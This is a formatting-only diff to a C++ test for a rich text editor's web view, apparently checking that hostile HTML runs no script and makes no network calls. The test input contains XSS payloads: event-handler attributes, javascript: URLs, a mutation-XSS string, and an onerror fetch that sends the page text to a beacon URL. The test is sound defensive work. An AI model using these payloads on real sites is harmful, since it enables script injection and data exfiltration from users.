@@ -320,9 +320,13 @@ TEST_F(RichTextEditorPageTest, AHostileValueRunsNothingInTheEditorAndComesBackPu
         "<details open ontoggle=\"canary('details')\">d</details>"
         "<input autofocus onfocus=\"canary('focus')\">"
         "<iframe src=\"javascript:parent.canary('frame')\"></iframe>"
-        "<iframe src=\"" + server.url("frame") + "\"></iframe>"
+        "<iframe src=\"" +
+        server.url("frame") +
+        "\"></iframe>"
         "<form><math><mtext></form><form><mglyph><style></math><img src onerror=\"canary('ns')\">"
-        "<img src=x onerror=\"fetch('" + beacon + "?'+document.body.innerText)\">"
+        "<img src=x onerror=\"fetch('" +
+        beacon +
+        "?'+document.body.innerText)\">"
         "<a id=\"away\" href=\"javascript:canary('link')\">away</a>";
     auto root = std::make_shared<UIKit::UIViewController>();
     UIKit::TestDriver driver(root);
@@ -350,15 +354,17 @@ TEST_F(RichTextEditorPageTest, AHostileValueRunsNothingInTheEditorAndComesBackPu
     editor_.webView()->evaluateJavaScript(
         "JSON.stringify(Array.prototype.map.call(document.querySelectorAll('a'), function (a) {"
         " var r = a.getBoundingClientRect(); return [r.left + 2, r.top + 2]; }))",
-        [&](Base::Expected<WebKit::JSValue, Base::Error> r) { boxes = r ? r->stringValue().value_or("") : ""; });
+        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
+            boxes = r ? r->stringValue().value_or("") : "";
+        });
     ASSERT_TRUE(testsupport::waitFor([&] { return boxes.has_value(); }));
     const auto points = nlohmann::json::parse(*boxes, nullptr, false);
     ASSERT_TRUE(points.is_array() && !points.empty()) << *boxes;
     for (const auto& point : points) editor_.webView()->tap({point[0].get<double>(), point[1].get<double>()});
     // A navigation the page asks for itself never loads: the server hears nothing.
     bool asked = false;
-    editor_.webView()->evaluateJavaScript("location.href = " + nlohmann::json(server.url("away")).dump() + ";1",
-                                          [&](auto) { asked = true; });
+    editor_.webView()->evaluateJavaScript(
+        "location.href = " + nlohmann::json(server.url("away")).dump() + ";1", [&](auto) { asked = true; });
     ASSERT_TRUE(testsupport::waitFor([&] { return asked; }));
 
     ASSERT_TRUE(driver.tapBarButton("Done"));
@@ -371,7 +377,8 @@ TEST_F(RichTextEditorPageTest, AHostileValueRunsNothingInTheEditorAndComesBackPu
     EXPECT_TRUE(browser().canaryHits().empty()) << browser().canaryHits().front();
     // The page's own script comes from the bundle; nothing else is compiled.
     for (const auto& script : browser().foreignScripts())
-        EXPECT_TRUE(script.url.ends_with("/rich_editor.js")) << script.url << ": " << script.source.substr(0, 80);
+        EXPECT_TRUE(script.url.ends_with("/rich_editor.js"))
+            << script.url << ": " << script.source.substr(0, 80);
     EXPECT_EQ(server.hits(), 0) << server.paths().front();
 }
 
